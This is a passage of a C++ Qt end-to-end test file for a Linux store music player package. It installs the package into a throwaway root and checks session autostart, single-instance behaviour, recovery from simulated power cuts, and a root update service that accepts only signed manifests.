// A Linux store PC with the package installed, as it lives: nobody starts the
// programs but the desktop session, through the package's autostart entry, as
// the store's unprivileged user; the power goes off in the middle of whatever
// the player is writing; the session starts it again. A second desktop account
// of the same store uses the same state and plays, and can neither change what
// the first one runs nor silence it with files it plants.
//
// The package is installed by dpkg into a throwaway root in the test's own
// folder, and its programs run from there (root's /usr/lib/tonvale, with the
// state in the /var/lib/tonvale the maintainer scripts made). Needs root: dpkg
// installs root-owned files, and the sessions run as other users.
//
// Updates reach it the way they reach a store PC: the player asks, and the
// package's root update service, run here as root the way systemd runs it,
// installs a newer package only when its signed manifest says so.
//
// And a store account attacks root and the other account through the state
// folder they share (links, folders and FIFOs under the names root uses,
// names swapped while root works, requests root must refuse): every attack
// is refused, nothing of root's outside the state folder changes, and the
// attacked account's player plays on (localAttacksAreRefused).
#include "e2esupport.h"
#include "launchercontract.h"
#include "packagingsupport.h"
#include "testhttpserver.h"
#include "testpki.h"

#include <QCryptographicHash>
#include <QDateTime>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QSettings>
#include <QSharedMemory>
#include <QTemporaryDir>
#include <QtTest>

#include <QDirIterator>
#include <algorithm>
#include <cerrno>
#include <cmath>
#include <csignal>
#include <cstdio>
#include <cstring>
#include <fcntl.h>
#include <functional>
#include <grp.h>
#include <pwd.h>
#include <sys/ipc.h>
#include <sys/shm.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace Packaging;
using E2e::processesIn;
using E2e::waitFor;

namespace {

const QString kDeb = QStringLiteral(TONVALE_DEB_FILE);
// This build's programs with the player one patch newer, packed as that
// version of the package.
const QString kNextDeb = QStringLiteral(TONVALE_NEXT_DEB);
const QString kNextVersion = QStringLiteral(TONVALE_NEXT_DEB_VERSION);
const QString kVersion = QStringLiteral("4.1.4");
// The store's desktop user: not root, in the group "users" like a store PC's
// desktop user (the program folder is the group's).
constexpr uid_t kStoreUid = 65534;
constexpr gid_t kStoreGid = 65534;
// A second desktop account of the store PC (staff's own login), also in
// "users".
constexpr uid_t kOtherUid = 65533;
constexpr gid_t kOtherGid = 65533;

// The machine's clock. A run under libfaketime (the suite started at a
// moment of its choosing, e.g. shortly before midnight) moves the clock of
// the whole store PC: the sessions and the root service, whose environments
// are otherwise their own, keep the library and its clock. The platform's
// tokens need one clock for player and platform. The shared start time is
// left out: the wrapper's relative FAKETIME needs none, and the store
// accounts could not open root's.
bool isClockLibrary(const QString &library)
{
    return QFileInfo(library).fileName().startsWith(QLatin1String("libfaketime"));
}

QStringList machineClock()
{
    QStringList kept;
    const QStringList preload
        = QString::fromLocal8Bit(qgetenv("LD_PRELOAD")).split(QRegularExpression(QStringLiteral("[: ]")), Qt::SkipEmptyParts);
    for (const QString &library : preload) {
        if (isClockLibrary(library))
            kept << library;
    }
    if (kept.isEmpty())
        return {};
    QStringList assignments { QStringLiteral("LD_PRELOAD=") + kept.join(QLatin1Char(':')) };
    for (const char *name : { "FAKETIME", "FAKETIME_DONT_FAKE_MONOTONIC", "FAKETIME_FORCE_MONOTONIC_FIX", "NO_FAKE_STAT" }) {
        if (qEnvironmentVariableIsSet(name))
            assignments << QLatin1String(name) + QLatin1Char('=') + qEnvironmentVariable(name);
    }
    return assignments;
}

// An environment for a program run as a store account: the library that
// moves the clock would, loaded into setpriv while it is still root, make
// its shared clock root's, which the account then cannot open; it is loaded
// into the account's program only (accountCommand).
void dropMachineClock(QProcessEnvironment &env)
{
    env.remove(QStringLiteral("FAKETIME_SHARED"));
    QStringList preload = env.value(QStringLiteral("LD_PRELOAD")).split(QLatin1Char(':'), Qt::SkipEmptyParts);
    preload.erase(std::remove_if(preload.begin(), preload.end(), isClockLibrary), preload.end());
    if (preload.isEmpty())
        env.remove(QStringLiteral("LD_PRELOAD"));
    else
        env.insert(QStringLiteral("LD_PRELOAD"), preload.join(QLatin1Char(':')));
}

// setpriv's command line: the program as the account, with the machine's
// clock (after whatever the environment preloads, e.g. the power cut).
QStringList accountCommand(uid_t uid, gid_t gid, gid_t group, const QProcessEnvironment &env, const QStringList &command)
{
    QStringList args { QStringLiteral("--reuid=%1").arg(uid), QStringLiteral("--regid=%1").arg(gid),
        QStringLiteral("--groups=%1").arg(group) };
    const QStringList clock = machineClock();
    if (!clock.isEmpty()) {
        args << QStringLiteral("env");
        const QString preloaded = env.value(QStringLiteral("LD_PRELOAD"));
        for (const QString &assignment : clock) {
            if (assignment.startsWith(QLatin1String("LD_PRELOAD=")) && !preloaded.isEmpty())
                args << assignment + QLatin1Char(':') + preloaded;
            else
                args << assignment;
        }
    }
    return args + command;
}

// First sound after a start: what a store owner waits at most.
constexpr int kFirstSoundMs = 10000;

struct DesktopEntry
{
    QString exec;
    QString tryExec;
};

DesktopEntry readDesktopEntry(const QString &path)
{
    DesktopEntry entry;
    const QStringList lines = QString::fromUtf8(readFile(path)).split(QLatin1Char('\n'));
    bool inEntry = false;
    for (const QString &line : lines) {
        if (line.startsWith(QLatin1Char('[')))
            inEntry = line == QLatin1String("[Desktop Entry]");
        else if (inEntry && line.startsWith(QLatin1String("Exec=")))
            entry.exec = line.mid(5).trimmed();
        else if (inEntry && line.startsWith(QLatin1String("TryExec=")))
            entry.tryExec = line.mid(8).trimmed();
    }
    return entry;
}

// A second or more of sound (not silence) in the disk driver's raw float
// output after offset.
bool musicAfter(const QString &rawAudio, qint64 offset)
{
    const QByteArray bytes = readFile(rawAudio).mid(int(offset - offset % 4));
    const int count = bytes.size() / 4;
    const float *samples = reinterpret_cast<const float *>(bytes.constData());
    float peak = 0;
    for (int i = 0; i < count; ++i)
        peak = std::max(peak, std::fabs(samples[i]));
    return count > 2 * 44100 && peak > 0.05f;
}

uid_t ownerOf(qint64 pid)
{
    struct stat st = {};
    return ::stat(QFile::encodeName(QStringLiteral("/proc/%1").arg(pid)).constData(), &st) == 0 ? st.st_uid : 0;
}

bool chownTree(const QString &path, uid_t uid, gid_t gid)
{
    if (::chown(QFile::encodeName(path).constData(), uid, gid) != 0)
        return false;
    if (!QFileInfo(path).isDir())
        return true;
    const QStringList entries = QDir(path).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden);
    return std::all_of(entries.cbegin(), entries.cend(),
        [&](const QString &e) { return chownTree(path + QLatin1Char('/') + e, uid, gid); });
}

} // namespace

class TestStorePc final : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();
    void cleanup() { _failed = _failed || QTest::currentTestFailed(); }

    void startsWithTheSession();
    void secondStartOnlyRaises_data();
    void secondStartOnlyRaises();
    void userUnitBringsMusicBack();
    void powerCut_data();
    void powerCut();
    void updateInstalledByTheRootService();
    void rollbackReinstallsTheKeptPackage();
    void updateServiceRefuses_data();
    void updateServiceRefuses();
    void otherAccountCannotChangeWhatRuns_data();
    void otherAccountCannotChangeWhatRuns();
    void secondAccountPlaysAndLogs();
    void plantedFilesDoNotSilence_data();
    void plantedFilesDoNotSilence();
    // Last: what its rows plant is logged as set aside, which the state
    // checks of the tests above take for damage.
    void localAttacksAreRefused_data();
    void localAttacksAreRefused();

private:
    // A desktop account: its uid and the folder with its home, run-time
    // (XDG_RUNTIME_DIR, its own only) and temporary folders.
    struct Account
    {
        uid_t uid;
        gid_t gid;
        QString session;
    };
    Account storeUser() const { return { kStoreUid, kStoreGid, _session }; }
    Account otherUser() const { return { kOtherUid, kOtherGid, _otherSession }; }

    // The state folder (where the programs keep what they write) and the
    // folder the programs are in.
    QString programDir() const { return _root + QStringLiteral("/var/lib/tonvale"); }
    QString libDir() const { return _root + QStringLiteral("/usr/lib/tonvale"); }
    QString updatesDir() const { return _dir.filePath(QStringLiteral("updates")); }
    // The root update service's records (root's, every account reads them)
    // and its own folder of downloads and kept packages (root's only).
    QString recordsDir() const { return _root + QStringLiteral("/var/lib/tonvale-update"); }
    QString serviceCacheDir() const { return _root + QStringLiteral("/var/cache/tonvale-update"); }
    QString playerLog() const { return programDir() + QStringLiteral("/logs/log.txt"); }
    QString log() const { return QString::fromUtf8(readFile(playerLog())); }
    // The program a desktop entry's Exec line names, inside the throwaway root.
    QString inRoot(const QString &path) const { return _root + path; }

    // Starts what a desktop entry's Exec line names, the way the session
    // does: as the account (the store's user unless told), in a session of
    // its own (so that a power cut takes exactly what it started), with the
    // session's environment plus extra ("NAME=" with nothing after it removes
    // NAME). Returns the raw audio file the player of this start writes.
    QString startSession(
        const QString &desktopFile, QProcess &process, const QStringList &extra = {}, const Account *account = nullptr);
    // Runs a shell command as the account; its exit code.
    int runAs(const Account &account, const QString &command);
    // Makes an account's session folders (home, xdg 0700, tmp), its own.
    bool makeSession(const Account &account);
    // Everything running from the program folder, killed at once.
    void killAll();
    int count(const QString &program) const { return processesIn(libDir()).count(program); }
    qint64 playerPid() const { return processesIn(libDir()).value(QStringLiteral("Tonvale")); }
    void setOutage(bool down);
    // The state files the programs keep, each either absent or whole.
    void checkStateIsWhole();
    // The package's update service, run as root the way systemd runs it (a
    // clean environment plus extra), against the throwaway root.
    Run runUpdateService(const QStringList &extra = {});
    QString installedVersion() const;
    // Serves deb under name in the platform's update folder with its
    // manifest naming version, signed with key.
    bool offer(const QString &name, const QString &deb, const QString &version, const QString &key);
    // A manifest of data under name with version, and its signature by key.
    QByteArray manifest(const QString &name, const QByteArray &data, const QString &version) const;
    QByteArray sign(const QByteArray &manifest, const QString &key);
    // Writes an update request into the state folder as the store's account.
    bool requestAsStoreUser(const QString &file, const QByteArray &json);
    // Whether the store's account can change any file of the package's
    // program folder, or put one there.
    bool storeUserCanWritePrograms();
    // Has the service install the next version as it would on a push; clears
    // root's list of failed versions first (as an administrator would).
    bool installNextThroughTheService();
    // What root keeps outside the state folder that a local attack aims at:
    // a root-only folder with a 0600 file and files under the request names.
    struct Canary
    {
        QString folder;
        QStringList entries;
        QMap<QString, QByteArray> bytes;
        QMap<QString, QString> status; // owner, group, mode, change time
    };
    Canary canary() const;
    // The entries of the state folder (recursively) that root owns.
    QStringList rootOwnedInState() const;
    // Owner, group, mode and change time of path (not followed).
    static QString statusOf(const QString &path);
    // The System V keys of the launcher's key files in the account's
    // run-time folder (those there now).
    QList<key_t> launcherKeys(const Account &account) const;
    // The first segment under those keys that is the account's own (mode
    // 0600): the player's pid and beats in it.
    struct Segment
    {
        bool found = false;
        qint64 pid = 0;
        quint64 beats = 0;
    };
    Segment ownSegment(const Account &account) const;
    // Removes every segment of uid (as logind does when its user logs out).
    static void removeSegmentsOf(uid_t uid);

    QTemporaryDir _dir;
    QString _root;
    QString _session; // the store user's home, runtime and temporary folders
    QString _otherSession; // the second account's
    // A temporary folder every account shares, like /tmp (mode 1777).
    QString _sharedTmp;
    QProcess _planter;
    gid_t _usersGid = 0;
    int _starts = 0;
    bool _failed = false;
    QProcess _platform;
    QProcess _launcher;
    E2e::AdminApi _admin;
    QString _deviceId;
    QString _httpUrl;
    // Private keys: the one root trusts in this root, and another one.
    QString _releaseKey;
    QString _otherKey;
    // The programs of this build's package, as it installed them.
    QMap<QString, QByteArray> _programs;
    // The store's session whose player must play on through the attacks.
    QProcess _attacked;
    QString _attackedAudio;
};

void TestStorePc::initTestCase()
{
    if (geteuid() != 0)
        QSKIP("dpkg installs root-owned files and the session runs as another user: needs root (CI runs as root)");
    QVERIFY2(QFileInfo::exists(kDeb), qPrintable(kDeb + QStringLiteral(" is missing; build the deb target")));
    QVERIFY(_dir.isValid());
    _dir.setAutoRemove(qEnvironmentVariableIsEmpty("TONVALE_E2E_KEEP"));
    qInfo() << "test folder" << _dir.path();
    const struct group *users = ::getgrnam("users");
    QVERIFY2(users, "this system has no group \"users\"");
    _usersGid = users->gr_gid;

    // The store user must reach its files: the folders above are this test's.
    for (QString dir = _dir.path(); dir != QDir::tempPath() && dir.startsWith(QDir::tempPath()) && dir.size() > 1;
         dir = QFileInfo(dir).absolutePath())
        QVERIFY(QFile::setPermissions(dir, QFile::permissions(dir) | QFile::ExeOther | QFile::ExeGroup));
    QFile::setPermissions(QDir::tempPath(), QFile::permissions(QDir::tempPath()) | QFile::ExeOther);

    _root = _dir.filePath(QStringLiteral("root"));
    QVERIFY(makeRoot(_root, int(_usersGid)));
    const Run install = dpkg(_root, { QStringLiteral("-i"), kDeb });
    QVERIFY2(install.exitCode == 0, qPrintable(install.out + install.err));
    QVERIFY(QFile::setPermissions(_root, QFile::permissions(_root) | QFile::ExeOther));

    _session = _dir.filePath(QStringLiteral("session"));
    _otherSession = _dir.filePath(QStringLiteral("other-session"));
    QVERIFY(makeSession(storeUser()));
    QVERIFY(makeSession(otherUser()));
    _sharedTmp = _dir.filePath(QStringLiteral("shared-tmp"));
    QVERIFY(QDir().mkpath(_sharedTmp));
    QCOMPARE(::chmod(QFile::encodeName(_sharedTmp).constData(), 01777), 0);
    QVERIFY(QDir().mkpath(updatesDir()));

    // Root's key for the update service in this root, in place of the
    // release key: the update packages here are signed with this build's own.
    _releaseKey = _dir.filePath(QStringLiteral("release-key.pem"));
    _otherKey = _dir.filePath(QStringLiteral("other-key.pem"));
    for (const QString &key : { _releaseKey, _otherKey }) {
        const Run r = run(QStringLiteral("openssl"),
            { QStringLiteral("genpkey"), QStringLiteral("-algorithm"), QStringLiteral("ed25519"),
                QStringLiteral("-out"), key });
        QVERIFY2(r.exitCode == 0, qPrintable(r.err));
    }
    QVERIFY(QDir().mkpath(_root + QStringLiteral("/etc/tonvale")));
    const Run pub = run(QStringLiteral("openssl"),
        { QStringLiteral("pkey"), QStringLiteral("-in"), _releaseKey, QStringLiteral("-pubout"), QStringLiteral("-out"),
            _root + QStringLiteral("/etc/tonvale/update-key.pem") });
    QVERIFY2(pub.exitCode == 0, qPrintable(pub.err));
    QVERIFY(QFile::setPermissions(_root + QStringLiteral("/etc/tonvale/update-key.pem"),
        QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther));
    for (const QString &p : programs())
        _programs.insert(p, readFile(libDir() + QLatin1Char('/') + p));

    QString &httpUrl = _httpUrl;
    QString gatewayUrl;
    QString error;
    QVERIFY2(E2e::startDemoPlatform(_platform,
                 { "--state", _dir.filePath("platform"), "--scenario",
                     TONVALE_SOURCE_DIR "/tests/e2e/e2e-scenario.json", "--no-speech", "--updates", updatesDir() },
                 _dir.filePath("platform.txt"), &httpUrl, &gatewayUrl, &error),
        qPrintable(error));
    _admin.setBaseUrl(httpUrl);
    QVERIFY(waitFor([&] { return _admin.get("/admin/api/scenario").contains("stores"); }, 30000));
    // Where the platform is, as staff would set it; the file is the store
    // user's, like everything the programs keep.
    E2e::pointPlayerAt(programDir(), httpUrl, gatewayUrl);
    QVERIFY(chownTree(programDir() + QStringLiteral("/system.ini"), kStoreUid, _usersGid));
}

void TestStorePc::cleanupTestCase()
{
    killAll();
    if (_planter.state() != QProcess::NotRunning) {
        _planter.kill();
        _planter.waitForFinished();
    }
    if (_platform.state() != QProcess::NotRunning) {
        _platform.terminate();
        if (!_platform.waitForFinished(10000)) {
            _platform.kill();
            _platform.waitForFinished();
        }
    }
    E2e::removeLauncherSegment(_session + QStringLiteral("/xdg"));
    if (_failed || !_dir.autoRemove()) {
        _dir.setAutoRemove(false);
        qWarning().noquote() << "player log (tail):\n" << log().right(6000);
    }
}

bool TestStorePc::makeSession(const Account &account)
{
    for (const char *sub : { "home", "xdg", "tmp" }) {
        if (!QDir().mkpath(account.session + QLatin1Char('/') + QLatin1String(sub)))
            return false;
    }
    return QFile::setPermissions(
               account.session + QStringLiteral("/xdg"), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner)
        && chownTree(account.session, account.uid, account.gid);
}

int TestStorePc::runAs(const Account &account, const QString &command)
{
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    dropMachineClock(env);
    process.setProcessEnvironment(env);
    process.setProcessChannelMode(QProcess::MergedChannels);
    process.start(QStringLiteral("setpriv"),
        accountCommand(account.uid, account.gid, _usersGid, env, { QStringLiteral("sh"), QStringLiteral("-c"), command }));
    if (!process.waitForFinished(30000))
        return -1;
    qInfo().noquote() << "as uid" << account.uid << ":" << command << "->" << process.exitCode()
                      << process.readAll().trimmed();
    return process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
}

QString TestStorePc::startSession(
    const QString &desktopFile, QProcess &process, const QStringList &extra, const Account *account)
{
    const Account who = account ? *account : storeUser();
    const DesktopEntry entry = readDesktopEntry(inRoot(desktopFile));
    // A session skips an entry whose TryExec program is not there.
    if (!entry.tryExec.isEmpty() && !QFileInfo(inRoot(entry.tryExec)).isExecutable()) {
        qWarning() << "TryExec not executable:" << entry.tryExec;
        return QString();
    }
    // The entries run one program without arguments or field codes.
    const QStringList command = entry.exec.split(QLatin1Char(' '), Qt::SkipEmptyParts);
    if (command.size() != 1 || !command.first().startsWith(QLatin1Char('/'))) {
        qWarning() << "unexpected Exec line:" << entry.exec;
        return QString();
    }

    const QString audio = who.session + QStringLiteral("/home/audio-%1.raw").arg(++_starts);
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    for (const char *name : { "DISPLAY", "XAUTHORITY", "LD_PRELOAD", "TONVALE_DEVICE_STORE" })
        env.remove(QLatin1String(name));
    env.insert("HOME", who.session + QStringLiteral("/home"));
    env.insert("USER", who.uid == kStoreUid ? QStringLiteral("nobody") : QStringLiteral("staff"));
    env.insert("XDG_RUNTIME_DIR", who.session + QStringLiteral("/xdg"));
    env.insert("TMPDIR", who.session + QStringLiteral("/tmp"));
    env.insert("QT_QPA_PLATFORM", QStringLiteral("offscreen"));
    env.insert("SDL_AUDIODRIVER", QStringLiteral("disk"));
    env.insert("SDL_DISKAUDIOFILE", audio);
    // The device store the package's programs use, inside the throwaway root.
    env.insert("TONVALE_DEVICE_STORE", programDir() + QStringLiteral("/device.ini"));
    for (const QString &assignment : extra) {
        if (assignment.endsWith(QLatin1Char('=')))
            env.remove(assignment.chopped(1));
        else
            env.insert(assignment.section(QLatin1Char('='), 0, 0), assignment.section(QLatin1Char('='), 1));
    }
    dropMachineClock(env);
    process.setProcessEnvironment(env);
    process.setWorkingDirectory(who.session + QStringLiteral("/home"));
    process.setProcessChannelMode(QProcess::MergedChannels);
    process.setStandardOutputFile(_dir.filePath(QStringLiteral("session-%1.txt").arg(_starts)));
    process.start(QStringLiteral("setpriv"),
        accountCommand(who.uid, who.gid, _usersGid, env, { QStringLiteral("setsid"), inRoot(command.first()) }));
    if (!process.waitForStarted(10000))
        return QString();
    return audio;
}

void TestStorePc::killAll()
{
    // The launcher first, so it cannot start a player again meanwhile.
    for (int round = 0; round < 50; ++round) {
        const QMultiMap<QString, qint64> running = processesIn(libDir());
        if (running.isEmpty())
            break;
        for (const QString &program :
            { QStringLiteral("Tonvale_Launcher"), QStringLiteral("Tonvale"), QStringLiteral("Update") })
            for (qint64 pid : running.values(program))
                ::kill(pid_t(pid), SIGKILL);
        QTest::qWait(100);
    }
    if (_launcher.state() != QProcess::NotRunning)
        _launcher.waitForFinished(5000);
}

void TestStorePc::setOutage(bool down)
{
    int status = 0;
    _admin.post("/admin/api/outage", { { "http", down }, { "gateway", down } }, &status);
    QCOMPARE(status, 200);
}

void TestStorePc::checkStateIsWhole()
{
    // The files QSettings keeps: either absent or a whole INI file.
    for (const char *name : { "system.ini", "device.ini", "music.ini" }) {
        const QString path = programDir() + QLatin1Char('/') + QLatin1String(name);
        if (!QFileInfo::exists(path))
            continue;
        QSettings ini(path, QSettings::IniFormat);
        QVERIFY2(ini.status() == QSettings::NoError, name);
        QVERIFY2(!ini.allKeys().isEmpty(), name);
    }
    QCOMPARE(
        QSettings(programDir() + QStringLiteral("/device.ini"), QSettings::IniFormat).value("Registered").toString(),
        QStringLiteral("true"));
    // The player says when it finds a file it cannot read.
    const QString text = log();
    for (const char *sign : { "corrupt", "read Json failed", "set aside" })
        QVERIFY2(!text.contains(QLatin1String(sign)), sign);
    // No file half written beside its target is left for the next start.
    const QStringList leftovers = QDir(programDir()).entryList({ "*.tmp", "*.new" }, QDir::Files);
    QVERIFY2(leftovers.isEmpty(), qPrintable(leftovers.join(' ')));
}

// The autostart entry starts the launcher when the session begins; the
// launcher starts the player, which is bound and plays.
void TestStorePc::startsWithTheSession()
{
    const QString audio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher);
    QVERIFY(!audio.isEmpty());
    QVERIFY2(waitFor([&] { return log().contains("device not registered, register page shown"); }, 30000),
        qPrintable(log()));
    _deviceId = E2e::newDeviceId(log(), programDir() + QStringLiteral("/device.ini"));
    QVERIFY(!_deviceId.isEmpty());
    QVERIFY(waitFor(
        [&] { return _admin.get("/admin/api/devices/" + _deviceId).value("bindingChannels").toInt() >= 1; }, 10000));
    int status = 0;
    _admin.post("/admin/api/bind", { { "deviceId", _deviceId }, { "storeId", 101 } }, &status);
    QCOMPARE(status, 200);
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 60000), qPrintable(log()));

    // One watchdog, one player, both the store user's.
    QCOMPARE(count(QStringLiteral("Tonvale_Launcher")), 1);
    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
    for (qint64 pid : processesIn(libDir()))
        QCOMPARE(ownerOf(pid), kStoreUid);
    // What the programs keep is in the state folder, and the store user's.
    for (const char *name : { "logs/log.txt", "device.ini" }) {
        const QFileInfo info(programDir() + QLatin1Char('/') + QLatin1String(name));
        QVERIFY2(info.exists(), name);
        QCOMPARE(info.ownerId(), kStoreUid);
    }
    // Every song of the store's task ends up on disk.
    QVERIFY2(waitFor([&] { return QDir(programDir() + "/music").entryList(QDir::Files).size() >= 3; }, 30000),
        qPrintable(QDir(programDir() + "/music").entryList(QDir::Files).join(' ')));
}

void TestStorePc::secondStartOnlyRaises_data()
{
    QTest::addColumn<QString>("desktopFile");
    QTest::newRow("autostart entry again") << QStringLiteral("/etc/xdg/autostart/tonvale.desktop");
    QTest::newRow("menu entry") << QStringLiteral("/usr/share/applications/tonvale.desktop");
}

// A second start, by the session or by staff from the menu, never makes a
// second player: the music goes on from the same one.
void TestStorePc::secondStartOnlyRaises()
{
    QFETCH(QString, desktopFile);
    const qint64 player = playerPid();
    QVERIFY(player != 0);
    QProcess second;
    QVERIFY(!startSession(desktopFile, second).isEmpty());
    QVERIFY2(second.waitForFinished(30000), "the second start did not end");
    QCOMPARE(second.exitStatus(), QProcess::NormalExit);
    QCOMPARE(second.exitCode(), 0);
    QCOMPARE(count(QStringLiteral("Tonvale_Launcher")), 1);
    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
    QCOMPARE(playerPid(), player);
}

// The user unit restarts the watchdog after both programs are killed. It
// needs a service manager; where the machine was not booted with systemd
// there is none to ask.
void TestStorePc::userUnitBringsMusicBack()
{
    if (!QFileInfo::exists(QStringLiteral("/run/systemd/system")))
        QSKIP(
            qPrintable(QStringLiteral("systemd cannot run units here: this machine was not booted with systemd (PID 1 "
                                      "is \"%1\")")
                           .arg(QString::fromUtf8(readFile(QStringLiteral("/proc/1/comm"))).trimmed())));

    killAll();
    // The package's unit, run by the service manager as the store user, with
    // the session's environment and the throwaway root's program.
    const QString unitName = QStringLiteral("tonvale-test-%1.service").arg(QCoreApplication::applicationPid());
    const QString unitPath = QStringLiteral("/run/systemd/system/") + unitName;
    QString unit = QString::fromUtf8(readFile(inRoot(QStringLiteral("/usr/lib/systemd/user/tonvale.service"))));
    unit.replace(QStringLiteral("ExecStart=/"), QStringLiteral("ExecStart=") + _root + QLatin1Char('/'));
    // Ordering on a session target means nothing to the system manager.
    unit.remove(QRegularExpression(QStringLiteral("\\n(PartOf|After|WantedBy)=[^\\n]*")));
    const QString audio = _session + QStringLiteral("/home/audio-unit.raw");
    unit.replace(QStringLiteral("[Service]\n"),
        QStringLiteral("[Service]\nUser=%1\nGroup=%2\nSupplementaryGroups=%3\n"
                       "Environment=HOME=%4/home XDG_RUNTIME_DIR=%4/xdg TMPDIR=%4/tmp QT_QPA_PLATFORM=offscreen "
                       "SDL_AUDIODRIVER=disk SDL_DISKAUDIOFILE=%5 TONVALE_DEVICE_STORE=%6/device.ini\n")
            .arg(kStoreUid)
            .arg(kStoreGid)
            .arg(_usersGid)
            .arg(_session, audio, programDir()));
    QVERIFY(writeFile(unitPath, unit.toUtf8()));
    const auto systemctl = [](const QStringList &args) { return run(QStringLiteral("systemctl"), args); };
    QCOMPARE(systemctl({ QStringLiteral("daemon-reload") }).exitCode, 0);
    QCOMPARE(systemctl({ QStringLiteral("start"), unitName }).exitCode, 0);
    const auto stopUnit = qScopeGuard([&] {
        systemctl({ QStringLiteral("stop"), unitName });
        QFile::remove(unitPath);
        systemctl({ QStringLiteral("daemon-reload") });
    });
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 30000), qPrintable(log()));

    const QMultiMap<QString, qint64> before = processesIn(libDir());
    QFile::remove(audio);
    for (qint64 pid : before)
        ::kill(pid_t(pid), SIGKILL);
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 30000), qPrintable(log()));
    QCOMPARE(count(QStringLiteral("Tonvale_Launcher")), 1);
    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
    QVERIFY(!before.values().contains(playerPid()));
}

void TestStorePc::powerCut_data()
{
    QTest::addColumn<QString>("match");
    QTest::addColumn<int>("skip");
    QTest::addColumn<QString>("lostSong");
    QTest::addColumn<bool>("songCutOff");

    // A song lost from the music folder (with its size record, for the
    // second row) is downloaded again at the start: the cut comes in the
    // middle of that download, or of the size record written after it.
    QTest::newRow("mid-download") << QStringLiteral("/music/") << 1 << QStringLiteral("5001") << true;
    QTest::newRow("mid-write of the size records")
        << QStringLiteral("music.ini") << 0 << QStringLiteral("5002") << false;
    // Every start writes the day's task document to the cache, and the
    // device's identity to the device store.
    QTest::newRow("mid-write of the task cache") << QStringLiteral("task_new") << 0 << QString() << false;
    QTest::newRow("mid-write of the device store") << QStringLiteral("device.ini") << 0 << QString() << false;
}

// The power goes off while the player writes; at the next start the session
// brings the music back from the disk, though the platform is out of reach,
// and every state file is whole.
void TestStorePc::powerCut()
{
    QFETCH(QString, match);
    QFETCH(int, skip);
    QFETCH(QString, lostSong);
    QFETCH(bool, songCutOff);

    killAll();
    setOutage(false);
    if (!lostSong.isEmpty()) {
        QVERIFY(QFile::remove(programDir() + QStringLiteral("/music/") + lostSong));
        if (!songCutOff) {
            const QString sizes = programDir() + QStringLiteral("/music.ini");
            QSettings(sizes, QSettings::IniFormat).remove(lostSong);
            QVERIFY(chownTree(sizes, kStoreUid, _usersGid));
        }
    }
    const QString cutMark = _session + QStringLiteral("/home/power-cut");
    QFile::remove(cutMark);
    QProcess doomed;
    QVERIFY(!startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), doomed,
        { QStringLiteral("LD_PRELOAD=" TONVALE_POWERCUT_LIBRARY), QStringLiteral("POWERCUT_MATCH=") + match,
            QStringLiteral("POWERCUT_SKIP=%1").arg(skip), QStringLiteral("POWERCUT_MARK=") + cutMark })
                 .isEmpty());
    QVERIFY2(waitFor([&] { return QFileInfo::exists(cutMark); }, 60000), qPrintable(log().right(3000)));
    QVERIFY2(waitFor([&] { return processesIn(libDir()).isEmpty(); }, 10000), "a program outlived the cut");
    QVERIFY(doomed.state() == QProcess::NotRunning || doomed.waitForFinished(10000));

    // The platform is gone too; the next session start plays from the disk.
    setOutage(true);
    const int mark = log().size();
    QElapsedTimer sinceStart;
    sinceStart.start();
    const QString audio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher);
    QVERIFY(!audio.isEmpty());
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, kFirstSoundMs), qPrintable(log().mid(mark)));
    qInfo() << "first sound" << sinceStart.elapsed() << "ms after the session started the launcher";
    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
    checkStateIsWhole();
    // A song cut off in its download is passed over, never played half:
    // through a whole round of the task it does not come.
    if (songCutOff) {
        QVERIFY2(waitFor([&] { return log().mid(mark).count(QStringLiteral("current play : ")) >= 3; }, 60000),
            qPrintable(log().mid(mark)));
        const QRegularExpression played(QStringLiteral("current play : .*,id: %1 ").arg(lostSong));
        QVERIFY2(!log().mid(mark).contains(played), qPrintable(log().mid(mark)));
    }
}

Run TestStorePc::runUpdateService(const QStringList &extra)
{
    QStringList args = { QStringLiteral("-i"), QStringLiteral("PATH=/usr/sbin:/usr/bin:/sbin:/bin") };
    args += machineClock();
    args += extra;
    args += { libDir() + QStringLiteral("/tonvale-update-service"), QStringLiteral("--root=") + _root };
    const Run r = run(QStringLiteral("env"), args);
    qInfo().noquote() << "update service ->" << r.exitCode << "\n" << r.out.trimmed() << "\n" << r.err.trimmed();
    return r;
}

QString TestStorePc::installedVersion() const
{
    return run(QStringLiteral("dpkg-query"),
        { QStringLiteral("--admindir=") + _root + QStringLiteral("/var/lib/dpkg"), QStringLiteral("-W"),
            QStringLiteral("-f"), QStringLiteral("${Version}"), QStringLiteral("tonvale") })
        .out;
}

QByteArray TestStorePc::manifest(const QString &name, const QByteArray &data, const QString &version) const
{
    return QJsonDocument(
        QJsonObject { { "file", name }, { "version", version },
            { "sha256", QString::fromLatin1(QCryptographicHash::hash(data, QCryptographicHash::Sha256).toHex()) } })
        .toJson(QJsonDocument::Compact);
}

QByteArray TestStorePc::sign(const QByteArray &manifest, const QString &key)
{
    QTemporaryDir tmp;
    if (!tmp.isValid() || !writeFile(tmp.filePath(QStringLiteral("m")), manifest))
        return {};
    const Run r = run(QStringLiteral("openssl"),
        { QStringLiteral("pkeyutl"), QStringLiteral("-sign"), QStringLiteral("-rawin"), QStringLiteral("-inkey"), key,
